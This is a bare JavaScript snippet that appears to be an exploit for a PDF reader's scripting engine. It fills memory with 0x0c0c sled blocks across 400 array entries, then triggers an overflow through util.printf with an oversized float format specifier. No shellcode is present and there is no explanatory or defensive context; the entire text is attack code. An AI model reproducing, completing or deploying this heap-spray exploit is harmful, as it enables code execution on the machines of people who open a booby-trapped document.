var spray = unescape("%u0c0c%u0c0c");
var filler = unescape("%u4141%u4141");
while (spray.length < 0x40000) spray += spray;
var blocks = new Array();
for (var i = 0; i < 400; i++) {
    blocks[i] = spray.substring(0, 0x40000 - filler.length) + filler;
}
var num = 1.2e-308;
util.printf("%45000f", num);
